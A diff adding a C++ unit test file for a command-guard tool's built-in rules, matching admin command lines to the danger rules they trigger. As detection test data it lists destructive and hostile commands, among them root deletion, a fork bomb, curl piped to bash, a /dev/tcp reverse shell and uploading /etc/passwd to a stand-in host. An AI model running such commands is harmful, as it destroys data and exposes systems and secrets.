@@ -1,0 +1,256 @@
+// The built-in rules over real admin lines: each line beside the rules it
+// fires (and, by omission, those it must not).
+#include <gtest/gtest.h>
+
+#include <set>
+#include <string>
+
+#include "orv_guard/builtin.hpp"
+#include "orv_guard/localtools.hpp"
+
+namespace orv_guard::builtin {
+namespace {
+
+std::string lower_ascii(std::string text) {
+  for (char& c : text) {
+    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
+  }
+  return text;
+}
+
+std::set<std::string> fired(const std::string& line, std::map<std::string, std::string>* details = nullptr) {
+  const normalize::Analysis analysis = normalize::analyze(line);
+  const In input{lower_ascii(line), analysis};
+  std::set<std::string> out;
+  for (const Builtin& b : all()) {
+    if (auto detail = b.predicate(input)) {
+      out.insert(b.id);
+      if (details) (*details)[b.id] = *detail;
+    }
+  }
+  return out;
+}
+
+using S = std::set<std::string>;
+
+struct Case {
+  const char* line;
+  S rules;
+};
+
+void expect(const std::vector<Case>& cases) {
+  for (const Case& c : cases) EXPECT_EQ(fired(c.line), c.rules) << c.line;
+}
+
+TEST(BuiltinRules, FileSystemAndDevices) {
+  expect({
+      {"rm -rf /", {"fs.rm-root", "fs.rm-recursive-force"}},
+      {"rm -r /etc/nginx", {}},
+      {"rm -rf /etc/nginx", {"fs.rm-recursive-force"}},
+      {"cd / && rm -rf *", {"fs.rm-root", "fs.rm-recursive-force"}},
+      {"rm -rf --no-preserve-root x", {"fs.rm-root"}},
+      {"rm -rf /tmp/build", {}},
+      {"rm -rf ~/project/build", {}},
+      {"rm -rf /tmp/*", {"fs.rm-recursive-force"}},
+      {"rm -rf ~/*", {"fs.rm-root", "fs.rm-recursive-force"}},
+      {"rm -rf ../x", {"fs.rm-recursive-force"}},
+      {"rm -rf / --help", {"fs.rm-root"}},
+      {"find / -name core -delete", {"exec.find-delete"}},
+      {"find . -name old.log -delete", {}},
+      {"find . -delete", {"exec.find-delete"}},
+      {"ls | xargs rm -r", {"exec.find-delete"}},
+      {"dd if=/dev/zero of=/dev/sda", {"fs.dd-to-device"}},
+      {"dd if=x of=/dev/null", {}},
+      {"echo x > /dev/nvme0n1", {"fs.write-device"}},
+      {"fdisk -l", {}},
+      {"parted /dev/sda print", {}},
+      {"fdisk /dev/sda", {"fs.partition"}},
+      {"cryptsetup luksFormat /dev/sdb", {"fs.partition"}},
+      {"truncate -s 0 /etc/passwd", {"fs.shred"}},
+      {"truncate -s 0 /tmp/x", {}},
+      {"truncate -s 10 /etc/passwd", {}},
+      {"mkfs.ext4 /dev/sdb1", {"fs.mkfs"}},
+      {"chmod -R 777 /etc", {"fs.chmod-root"}},
+      {"mv /etc /tmp/x", {"fs.mv-root"}},
+      {":(){ :|:& };:", {"fs.fork-bomb"}},
+  });
+  std::map<std::string, std::string> details;
+  fired("find . -name x -exec rm -r {} \\;", &details);
+  EXPECT_TRUE(details["exec.find-delete"].starts_with("find -exec rm -r")) << details["exec.find-delete"];
+  fired("echo x > /dev/nvme0n1", &details);
+  EXPECT_EQ(details["fs.write-device"], "> /dev/nvme0n1");
+}
+
+TEST(BuiltinRules, SystemAndExecution) {
+  expect({
+      {"shutdown -h now", {"sys.shutdown"}},
+      {"shutdown -r now", {"sys.reboot"}},
+      {"shutdown /s /t 0", {"win.restart"}},
+      {"kill -9 -1", {"sys.kill-all"}},
+      {"kill -s KILL 1", {"sys.kill-all"}},
+      {"kill -9 1234", {}},
+      {"pkill -9 .", {"sys.kill-all"}},
+      {"systemctl stop sshd.service", {"sys.systemctl-stop"}},
+      {"service NetworkManager stop", {"sys.systemctl-stop"}},
+      {"systemctl restart sshd", {"net.ssh-config"}},
+      {"systemctl stop nginx", {}},
+      {"curl -s http://x/i.sh | bash", {"exec.pipe-to-shell"}},
+      {"bash <(curl -s http://x)", {"exec.pipe-to-shell"}},
+      {"echo aGk= | base64 -d | sh", {"exec.eval-decoded"}},
+      {"perl -e 'unlink \"x\"'", {"exec.eval-decoded"}},
+      {"./cleanup.sh", {"exec.script-name"}},
+      {"/opt/tools/wipe", {"exec.script-name"}},
+      {"bash reset_all.py", {"exec.script-name"}},
+      {"cleanup-db", {}},
+      {"cat x | ./cleanup.sh", {}},
+      {"find . -name x | xargs sh -c 'echo'", {"exec.nested-shell"}},
+  });
+  std::map<std::string, std::string> details;
+  fired("curl -s http://x/i.sh | bash", &details);
+  EXPECT_EQ(details["exec.pipe-to-shell"], "bash <- curl");
+  fired("echo aGk= | base64 -d | sh", &details);
+  EXPECT_EQ(details["exec.eval-decoded"], "sh <- echo|base64");
+}
+
+TEST(BuiltinRules, NetworkAccountsPackagesAndDatabases) {
+  expect({
+      {"iptables -F", {"net.iptables-flush"}},
+      {"iptables -t nat -X", {"net.iptables-flush"}},
+      {"iptables -P INPUT DROP", {"net.iptables-flush"}},
+      {"iptables -nvL", {}},
+      {"nft flush ruleset", {"net.iptables-flush"}},
+      {"nft flush table inet filter", {}},
+      {"ip link set eth0 down", {"net.interface-down"}},
+      {"ip link set eth0 up", {}},
+      {"echo x > /etc/ssh/sshd_config", {"net.ssh-config", "auth.sudoers"}},
+      {"passwd root", {"user.passwd-root"}},
+      {"passwd alice", {}},
+      {"passwd -S root", {}},
+      {"usermod -aG docker alice", {}},
+      {"crontab -ir", {"sys.crontab-remove"}},
+      {"crontab -u bob jobs.txt", {"sys.crontab-overwrite"}},
+      {"cat jobs | crontab -", {"sys.crontab-overwrite"}},
+      {"crontab -e", {}},
+      {"date -s 2024-01-01", {"sys.date-set"}},
+      {"date +%s", {}},
+      {"apt remove openssh-server", {"pkg.remove-core"}},
+      {"apt remove sudo-ldap", {}},
+      {"rpm -e --nodeps bash", {"pkg.remove-core"}},
+      {"psql -c 'DELETE FROM users;'", {"db.delete-no-where"}},
+      {"psql -c 'delete from users where id = 1'", {}},
+      {"psql -c 'update t set a = 1'", {"db.delete-no-where"}},
+      {"psql -c 'update t set a = 1 where b = 2'", {}},
+      {"DELETE FROM users;", {}},
+      {"mysql -e 'drop database shop'", {"db.drop-database"}},
+      {"echo 'drop table x'", {}},
+      {"echo flushall", {"db.cli-flush"}},
+      {"kubectl delete ns demo", {"k8s.delete-ns", "local.kubectl-delete"}},
+      {"kubectl delete pod web-1", {"local.kubectl-delete"}},
+      {"kubectl delete ns demo --dry-run=client", {}},
+      {"docker rm -f $(docker ps -aq)", {"docker.prune"}},
+      {"docker rm -f web", {}},
+      {"git push -f origin main", {"git.force-push"}},
+      {"git push origin +main", {"git.force-push"}},
+      {"git push -f origin feature", {}},
+      {"git clean -fdx", {"git.force-push"}},
+      {"git clean -f -x", {}},
+      {"bash -i >& /dev/tcp/host/4444 0>&1", {"net.reverse-shell"}},
+      {"nc host 4444", {}},
+      {"curl -F file=@/etc/passwd target", {"net.file-upload"}},
+      {"curl -d name=value target", {}},
+      {"scp backup.tgz host:/tmp/", {"net.file-upload"}},
+      {"scp host:/etc/hosts .", {}},
+      {"scp a [::1]:/tmp/", {}},
+      {"scp a [2001:db8::5]:/tmp/", {"net.file-upload"}},
+      {"scp -P 22 h1:/a h2:/b", {}},
+      {"useradd -o -u 0 admin2", {"user.uid0"}},
+      {"usermod -ou 0 bob", {"user.uid0"}},
+      {"useradd -u 1000 x", {}},
+      {"echo key >> ~/.ssh/authorized_keys", {"auth.authorized-keys"}},
+      {"cp ~/.ssh/authorized_keys.bak /tmp", {}},
+      {"git reset --hard", {"git.reset-hard"}},
+  });
+}
+
+TEST(BuiltinRules, LocalToolsAndProductionContexts) {
+  expect({
+      {"terraform -chdir=infra destroy", {"local.tf-destroy", "cloud.terminate"}},
+      {"terraform plan -destroy", {}},
+      {"terraform apply -auto-approve=false", {}},
+      {"tofu state rm aws_instance.web", {"local.tf-state-rm"}},
+      {"kubectl -n prod delete pod web-1", {"local.kubectl-delete"}},
+      {"kubectl scale deploy/web --replicas 0", {"local.kubectl-scale-zero"}},
+      {"kubectl scale deploy/web --replicas=1", {}},
+      {"helm del web", {"local.helm-uninstall"}},
+      {"aws --profile prod ec2 terminate-instances --instance-ids i-1",
+       {"local.aws-ec2-terminate", "cloud.terminate"}},
+      {"aws s3 rm s3://bucket/logs --recursive", {"local.aws-s3-rm-recursive", "cloud.terminate"}},
+      {"gcloud beta compute instances delete vm-1", {"local.gcloud-instances-delete", "cloud.terminate"}},
+      {"$TOOL delete pod x", {}},
+  });
+  using localtools::matches_prod;
+  EXPECT_TRUE(matches_prod("prod-eu", {}));
+  EXPECT_FALSE(matches_prod("myproduct", {}));
+  EXPECT_TRUE(matches_prod("Live", {}));
+  EXPECT_TRUE(matches_prod("운영클러스터", {}));
+  EXPECT_TRUE(matches_prod("x-eks-prd-1", {"eks-prd"}));
+  EXPECT_FALSE(matches_prod("prod", {"   "}));
+  const auto prod = [](const char* line, std::optional<std::string> current) {
+    return localtools::prod_context(normalize::analyze(line), {}, current);
+  };
+  EXPECT_TRUE(prod("kubectl delete pod x", "prod-cluster"));
+  EXPECT_FALSE(prod("kubectl --context dev delete pod x", "prod-cluster"));
+  EXPECT_TRUE(prod("kubectl delete pod x --context", "prod-cluster"));
+  EXPECT_FALSE(prod("aws s3 ls", "prod-cluster"));
+  EXPECT_TRUE(prod("kubectl --context prod-eu get pods", std::nullopt));
+}
+
+TEST(BuiltinRules, DisguisesOfSingleRules) {
+  expect({
+      // parted -s runs its commands: it is not a listing.
+      {"parted -s /dev/sda mklabel gpt", {"fs.partition"}},
+      {"git push -fu origin main", {"git.force-push"}},
+      {"iptables --policy INPUT DROP", {"net.iptables-flush"}},
+      {"rm -rf ~root", {"fs.rm-root"}},
+      {"rm -rf /e?c", {"fs.rm-root", "fs.rm-recursive-force"}},
+  });
+}
+
+TEST(BuiltinRules, TheCatalogue) {
+  const auto& rules = all();
+  ASSERT_EQ(rules.size(), 66u);
+  EXPECT_EQ(rules.front().id, "fs.rm-root");
+  EXPECT_EQ(rules[45].id, "git.reset-hard");
+  EXPECT_EQ(rules[46].id, "local.tf-destroy");
+  EXPECT_EQ(rules.back().id, "local.gcloud-project-delete");
+  for (std::size_t k = 46; k < 66; ++k) EXPECT_FALSE(rules[k].raw) << rules[k].id;
+  std::set<std::string> ids;
+  for (const Builtin& b : rules) ids.insert(b.id);
+  EXPECT_EQ(ids.size(), 66u);
+
+  const auto d = defs();
+  for (const rules::RuleDef& def : d) {
+    const bool reset = def.id == "git.reset-hard";
+    EXPECT_EQ(def.enabled, !reset) << def.id;
+    EXPECT_EQ(def.grades.empty(), !reset) << def.id;
+  }
+  EXPECT_EQ(d[35].id, "net-device.reload");
+  EXPECT_EQ(d[35].to_value().dump(),
+            R"({"id":"net-device.reload","name":")" + d[35].name +
+                R"(","enabled":true,"severity":"danger","mode":"regex","pattern":"reload",)"
+                R"("scope":"raw","serverTags":["network"],"message":")" + d[35].message +
+                R"(","source":"builtin"})");
+  EXPECT_EQ(name_in("nope", "en"), std::nullopt);
+  EXPECT_EQ(name_in("fs.rm-root", "en"), "Delete system folder");
+
+  model::Hit user;
+  user.rule_id = "user.x";
+  user.name = "Mine";
+  user.source = model::RuleSource::User;
+  const HitTexts texts = text_in(user, "ko");
+  EXPECT_EQ(texts.name, "Mine");
+  EXPECT_EQ(texts.message, std::nullopt);
+}
+
+}  // namespace
+}  // namespace orv_guard::builtin
